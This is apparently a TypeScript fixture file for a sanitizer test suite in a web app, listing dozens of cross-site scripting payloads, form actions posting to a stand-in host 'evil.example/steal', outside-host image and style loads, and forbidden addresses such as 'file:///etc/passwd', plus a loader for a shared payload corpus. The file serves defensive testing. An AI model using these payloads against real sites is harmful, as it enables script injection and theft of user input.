/**
 * Hostile server text: markup that tries to run script, submit, frame, restyle or reach another
 * host, and addresses that try to leave the web. Whatever can run bumps `top.__xss` (the pages
 * start it at 0) or opens a dialog, so the detector sees it.
 */
import { existsSync, readFileSync } from 'node:fs'
import path from 'node:path'
import { fileURLToPath } from 'node:url'

/**
 * One hostile snippet with its label. The rich-text suite joins the rows built here with those of
 * the corpus file and treats them alike, so a field added here also needs filling in `group` and
 * checking in `readCorpus`.
 */
export interface Payload {
  /**
   * A label for people: it is printed beside the payload when a batch hangs or something runs, and
   * no test selects rows by it.
   */
  source: string
  /**
   * Handed unchanged to the RichText component, or to innerHTML in the control run. The suite also
   * searches this text for picture addresses: a kept picture may be fetched from another host only
   * if its resolved https address appears here word for word. `<img src="//evil.example/x.png">`
   * does not qualify, because the resolved address has a scheme that the text lacks.
   */
  payload: string
}

/**
 * `top.` makes a script inside a frame bump the page's counter and not one of the frame's own. The
 * expression has no spaces, quotes or angle brackets, so it fits unquoted attributes such as
 * `onerror=top.__xss++` as well as quoted ones and addresses. Documents loaded from a `data:`
 * address have an opaque origin and cannot touch the page's variables, which is why such rows call
 * `alert(1)` and are counted as dialogs.
 */
const RUN = 'top.__xss++'
/**
 * A name under the reserved `.example` domain. The detector compares origins and keeps no list of
 * hosts, so this only has to differ from the app's own.
 */
const EVIL = 'evil.example'

/**
 * Labels each string with its kind and keeps the order: `group('frame', [x])` gives `[{ source:
 * 'own: frame', payload: x }]`.
 */
const group = (kind: string, payloads: string[]): Payload[] =>
  payloads.map((payload) => ({ source: `own: ${kind}`, payload }))

/**
 * Escapes are resolved by the template literal, so `java\tscript:` holds a real tab, which URL
 * parsing drops, while `&#x09;` stays as text until the HTML parser decodes it. Closing or
 * reordering the broken tags would change the tree the parser builds, and with it what the row
 * tests. Addresses in these rows are also collected for the openers test. With no corpus this list
 * is all the control test has, and it must then yield at least one run, one finding and one
 * outside request.
 */
export const ownMarkup: Payload[] = [
  ...group('script', [
    `<script>${RUN}</script>`,
    `<SCRIPT SRC=//${EVIL}/x.js></SCRIPT>`,
    `<script src="https://${EVIL}/x.js"></script>`,
    `<scr<script>ipt>${RUN}</scr</script>ipt>`,
    `<svg><script>${RUN}</script></svg>`,
    `<svg><script href="data:text/javascript,${RUN}"></script></svg>`,
    `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  ]),
  ...group('event handler', [
    `<img src=x onerror="${RUN}">`,
    `<IMG SRC=x OnErRoR=${RUN}>`,
    `<img/src=x/onerror=${RUN}>`,
    `<img src=x onerror="&#116;&#111;&#112;&#46;&#95;&#95;&#120;&#115;&#115;&#43;&#43;">`,
    `<svg onload="${RUN}"></svg>`,
    `<svg/onload=${RUN}>`,
    `<body onload="${RUN}">`,
    `<details open ontoggle="${RUN}"><summary>x</summary></details>`,
    `<input autofocus onfocus="${RUN}">`,
    `<div tabindex=0 autofocus onfocus="${RUN}">x</div>`,
    `<video><source onerror="${RUN}"></video>`,
    `<audio src=x onerror="${RUN}"></audio>`,
    `<iframe onload="${RUN}"></iframe>`,
    `<style onload="${RUN}"></style>`,
    `<a href="#x" onclick="${RUN}">x</a>`,
    `<span onmouseover="${RUN}" onpointerenter="${RUN}">x</span>`,
    `<svg><animate onbegin="${RUN}" attributeName=x dur=1s></animate></svg>`,
    `<marquee onstart="${RUN}">x</marquee>`,
  ]),
  ...group('script address', [
    `<a href="javascript:${RUN}">x</a>`,
    `<a href="JaVaScRiPt:${RUN}">x</a>`,
    `<a href=" javascript:${RUN}">x</a>`,
    `<a href="java\tscript:${RUN}">x</a>`,
    `<a href="java\nscript:${RUN}">x</a>`,
    `<a href="jav&#x09;ascript:${RUN}">x</a>`,
    `<a href="&#106;avascript:${RUN}">x</a>`,
    `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}">x</a>`,
    `<a href="&#0000106;avascript:${RUN}">x</a>`,
    `<a href="javascript&colon;${RUN}">x</a>`,
    `<a href="\x01javascript:${RUN}">x</a>`,
    `<a href="data:text/html,<script>alert(1)</script>">x</a>`,
    `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
    `<a href="vbscript:msgbox(1)">x</a>`,
    `<a href="blob:https://${EVIL}/1">x</a>`,
    `<a href="file:///etc/passwd">x</a>`,
    `<img src="javascript:${RUN}">`,
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
  ]),
  ...group('frame', [
    `<iframe src="javascript:${RUN}"></iframe>`,
    `<iframe src="data:text/html,<script>alert(1)</script>"></iframe>`,
    `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
    `<iframe srcdoc="&lt;img src=x onerror=${RUN}&gt;"></iframe>`,
    `<iframe src="https://${EVIL}/frame"></iframe>`,
    `<frameset><frame src="javascript:${RUN}"></frameset>`,
    `<object data="javascript:${RUN}"></object>`,
    `<object data="https://${EVIL}/x.html"></object>`,
    `<embed src="javascript:${RUN}">`,
    `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
  ]),
  ...group('svg and mathml', [
    `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>x</text></a></svg>`,
    `<svg><a href="javascript:${RUN}"><text x=20 y=20>x</text></a></svg>`,
    `<svg><set attributeName=onmouseover to=${RUN}></set></svg>`,
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='alert(1)'/></svg>#x"></use></svg>`,
    `<svg><style><img src=x onerror=${RUN}></style></svg>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
    `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${RUN}&gt;">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
    `<math href="javascript:${RUN}">x</math>`,
    `<xmp><p title="</xmp><img src=x onerror=${RUN}>"></xmp>`,
    `<template><img src=x onerror=${RUN}></template>`,
  ]),
  ...group('form', [
    `<form action="javascript:${RUN}"><button>x</button></form>`,
    `<form><button formaction="javascript:${RUN}">x</button></form>`,
    `<form action="https://${EVIL}/steal" method=post><input name=pin><input type=submit></form>`,
    `<input type=image src=x onerror="${RUN}">`,
    `<button form=f formaction="https://${EVIL}/steal">x</button>`,
    `<textarea name=t>x</textarea><select name=s><option>a</option></select>`,
  ]),
  ...group('style', [
    `<p style="background:url(https://${EVIL}/bg.png)">x</p>`,
    `<div style="background-image:url(//${EVIL}/bg.png);width:9px;height:9px"></div>`,
    `<div style="width:expression(${RUN})">x</div>`,
    `<style>@import 'https://${EVIL}/x.css';</style>`,
    `<style>body{background:url(https://${EVIL}/body.png)}</style>`,
    `<style>*{behavior:url(x.htc)}</style>`,
    `<link rel=stylesheet href="https://${EVIL}/x.css">`,
    `<link rel=prefetch href="https://${EVIL}/prefetch">`,
  ]),
  ...group('meta and base', [
    `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">`,
    `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
    `<base href="https://${EVIL}/"><img src="after-base.png">`,
    `<base href="javascript:${RUN}//">`,
  ]),
  ...group('other host', [
    `<img src="//${EVIL}/x.png">`,
    `<img src=" //${EVIL}/x.png">`,
    `<img src="\\\\${EVIL}/x.png">`,
    `<img src="/\\${EVIL}/x.png">`,
    `<img src="\\/${EVIL}/x.png">`,
    `<img src="/&#9;/${EVIL}/x.png">`,
    `<a href="//${EVIL}/x">x</a>`,
    `<a href="\\\\${EVIL}/x">x</a>`,
    `<a href="/\\${EVIL}/x">x</a>`,
    `<img srcset="https://${EVIL}/srcset.png 1x">`,
    `<picture><source srcset="//${EVIL}/source.png"><img></picture>`,
    `<video poster="//${EVIL}/poster.png"></video>`,
    `<table background="//${EVIL}/table.png"><tr><td>x</td></tr></table>`,
    `<a ping="https://${EVIL}/ping" href="https://ibartzeta.eus/">x</a>`,
  ]),
]

/** Addresses that must never open: script and data schemes, local files, other apps, no scheme. */
export const ownAddresses: string[] = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java\nscript:${RUN}`,
  `\x01javascript:${RUN}`,
  `\u0000javascript:${RUN}`,
  `javascript:${RUN}//https://ibartzeta.eus/`,
  'javascript&colon;alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'DATA:image/svg+xml,<svg onload=alert(1)>',
  'vbscript:msgbox(1)',
  `blob:https://${EVIL}/1`,
  'file:///etc/passwd',
  'FILE://C:/Windows/win.ini',
  `filesystem:https://${EVIL}/temporary/x`,
  `//${EVIL}/x`,
  ` //${EVIL}/x`,
  `\\\\${EVIL}/x`,
  `/\\${EVIL}/x`,
  `\\/${EVIL}/x`,
  `/\t/${EVIL}/x`,
  'intent://x#Intent;scheme=https;end',
  'capacitor://localhost/',
  'chrome://settings',
  `ws://${EVIL}/`,
  'about:blank',
  '/ibartzetaapi/api/avisos/',
]

/**
 * Two levels up from this folder, taken from the module's own address so that the directory the
 * tests are started from does not matter.
 */
const root = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '../..')
/**
 * Lies outside the project, in a sibling folder: for a project at `/work/app` it is
 * `/work/shared/security/xss-payloads.json`. Exported so that the summary can say where it looked.
 */
export const CORPUS_FILE = path.resolve(root, '../shared/security/xss-payloads.json')

/** The shared corpus, read where it lies; null when it is not beside the project. */
export function readCorpus(file = CORPUS_FILE): Payload[] | null {
  // Null and an empty list differ: on null the summary reports that there is no corpus, while a
  // file holding `[]` counts as a corpus of 0 rows.
  if (!existsSync(file)) return null
  // Malformed JSON throws here and is not caught. The suite calls this while its module loads, so
  // the error comes before its first test.
  const entries: unknown = JSON.parse(readFileSync(file, 'utf8'))
  // The null check is needed because `typeof null` is also 'object'. Extra fields and empty
  // strings pass.
  const valid = (e: unknown): e is Payload =>
    typeof e === 'object' &&
    e !== null &&
    typeof (e as Payload).source === 'string' &&
    typeof (e as Payload).payload === 'string'
  // A damaged corpus must fail the run, not shrink it.
  if (!Array.isArray(entries) || !entries.every(valid)) {
    // Reached for a top level that is not an array and for a single bad row: `[{ source: 'a',
    // payload: 'b' }, { source: 'c' }]` is rejected whole.
    throw new Error(`${file}: expected an array of { source, payload } strings`)
  }
  // Returned in file order with duplicates kept; order matters only in deciding which rows share a
  // batch.
  return entries
}
